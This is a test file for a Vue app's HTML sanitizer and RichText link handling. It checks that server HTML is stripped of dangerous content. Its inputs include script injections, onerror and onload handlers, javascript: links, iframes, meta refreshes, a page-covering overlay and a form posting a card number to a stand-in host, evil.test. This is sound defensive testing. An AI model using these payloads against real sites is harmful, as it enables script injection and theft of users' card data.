// @vitest-environment jsdom
// Server HTML through the content sanitizer: each payload, what is kept and
// what goes; and a tapped link in RichText, which opens only an http(s)
// address, in the web page host, and never moves the app's own window.
// In jsdom: happy-dom's node iterator loses its place when DOMPurify removes a
// node, so there the sanitizer skips what follows a removed tag.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { safeHtml, safeStyle } from '@/common/js/util/html'

vi.mock('@/common/js/util/navigation', async (original) => ({
  ...(await original<typeof import('@/common/js/util/navigation')>()),
  navToWebview: vi.fn(),
}))
const { navToWebview } = await import('@/common/js/util/navigation')
const { default: RichText } = await import('@/components/RichText.vue')

afterEach(() => {
  vi.mocked(navToWebview).mockClear()
  document.body.innerHTML = ''
})

describe('the content profile', () => {
  it.each([
    ['a style sheet', '<style>.qiho-tab-bar{display:none}</style><p>今日特价</p>', ['<p>今日特价</p>'], ['<style', 'qiho-tab-bar']],
    [
      'a position:fixed overlay with a link',
      '<div style="position:fixed;inset:0;z-index:9999;background:#000;color:#fff;font-size:16px"><a href="https://evil.test/">领奖</a></div>',
      ['<div style="background: #000; color: #fff; font-size: 16px">', '<a href="https://evil.test/">领奖</a>'],
      ['position', 'inset', 'z-index'],
    ],
    [
      'a posting form',
      '<form action="https://evil.test/steal" method="post"><label>卡号<input name="card"></label><select><option>1</option></select><button formaction="https://evil.test/">提交</button></form>',
      ['卡号', '提交'],
      ['<form', 'action', 'evil.test', '<input', '<select', '<option', '<button', '<label'],
    ],
    [
      'the content page\'s link',
      '<p>更多问题请看<a href="https://www.qiho.test/help" target="_blank">帮助中心</a>。</p>',
      ['<a href="https://www.qiho.test/help">帮助中心</a>'],
      ['target'],
    ],
    ['a script', '<p>好</p><script>window.hit = 1</script>', ['<p>好</p>'], ['<script', 'window.hit']],
    ['an onerror handler', '<img src="/images/a.png" alt="图" onerror="window.hit = 1">', ['<img src="/images/a.png" alt="图">'], ['onerror', 'window.hit']],
    ['a javascript: link', '<a href="javascript:window.hit=1">看看</a>', ['<a>看看</a>'], ['href', 'javascript']],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD4=">打开</a>', ['<a>打开</a>'], ['href', 'data:']],
    ['SVG with onload', '<svg onload="window.hit=1"><circle r="5"></circle></svg><p>图</p>', ['<p>图</p>'], ['<svg', 'onload', '<circle']],
    [
      'frames, plugins and document tags',
      '<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="x.swf"><base href="https://evil.test/">' +
        '<meta http-equiv="refresh" content="0;url=https://evil.test"><link rel="stylesheet" href="https://evil.test/a.css"><p>正文</p>',
      ['<p>正文</p>'],
      ['<iframe', '<object', '<embed', '<base', '<meta', '<link', 'evil.test'],
    ],
    [
      'looks: colours, sizes, alignment, margins',
      '<p style="color:#e4393c;font-size:14px;font-weight:bold;text-align:center;margin:10px 0;background-color:rgb(255, 248, 225);width:50%">促销</p>',
      ['color: #e4393c', 'font-size: 14px', 'font-weight: bold', 'text-align: center', 'margin: 10px 0', 'background-color: rgb(255, 248, 225)', 'width: 50%'],
      [],
    ],
    [
      'styles that reach outside the block',
      '<p style="position:absolute;top:0;left:0;z-index:3;margin-top:-200px;transform:translateY(-100px);background:url(https://evil.test/a.png)">x</p>',
      ['<p>x</p>'],
      ['style', 'evil.test'],
    ],
    ['a comment or an escape in a style', '<p style="color:red/*;position:fixed*/;posit\\ion:fixed">x</p>', ['<p>x</p>'], ['position', 'posit']],
    ['a quote left open in a style', '<p style="font-family:\'a;color:red">x</p>', ['<p style="color: red">x</p>'], ['font-family']],
    ['the app\'s own classes and ids', '<div class="van-overlay" id="app" name="x">盖住</div>', ['<div>盖住</div>'], ['class', 'id=', 'name']],
    [
      'links of other schemes or without one',
      '<a href="tel:4161234567">电话</a><a href="/pages/me/Me">我的</a><a href="#top">顶部</a><a href="//evil.test/">外站</a>',
      ['<a>电话</a>', '<a>我的</a>', '<a>顶部</a>', '<a>外站</a>'],
      ['href'],
    ],
    ['an inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图">', ['<img src="data:image/png;base64,iVBORw0KGgo=" alt="图">'], []],
  ])('%s', (_case, payload, kept, gone) => {
    const out = safeHtml(payload)
    for (const part of kept) expect(out).toContain(part)
    for (const part of gone) expect(out).not.toContain(part)
  })

  it.each([
    [undefined, ''],
    [null, ''],
    ['', ''],
    [12, '12'],
  ])('%s gives %j', (value, out) => {
    expect(safeHtml(value)).toBe(out)
  })

  it('a style keeps only the declarations that stay in the box', () => {
    expect(safeStyle('COLOR: Red; margin: 0 auto; margin-left: -1px; border: 1px solid #eee; z-index: 2; font-family: "PingFang SC"')).toBe(
      'color: Red; margin: 0 auto; border: 1px solid #eee; font-family: "PingFang SC"',
    )
  })
})

describe('RichText', () => {
  it.each([
    ['an http(s) link opens in the web page host', '<p>更多问题请看<a href=" https://www.qiho.test/help">帮助中心</a></p>', '帮助中心', 'https://www.qiho.test/help'],
    ['a link whose address was dropped does nothing', '<a href="javascript:alert(1)">看看</a>', '看看', undefined],
    ['a tap inside a link without an address does nothing', '<a href="/pages/me/Me"><b>我的</b></a>', '我的', undefined],
  ])('%s, and the app\'s own window never follows it', (_case, html, text, opened) => {
    const wrapper = mount(RichText, { props: { html }, attachTo: document.body })
    const target = wrapper.findAll('a, b').find((el) => el.text() === text && el.element.children.length === 0)!
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    target.element.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    if (opened) expect(navToWebview).toHaveBeenCalledWith(opened)
    else expect(navToWebview).not.toHaveBeenCalled()
  })
})
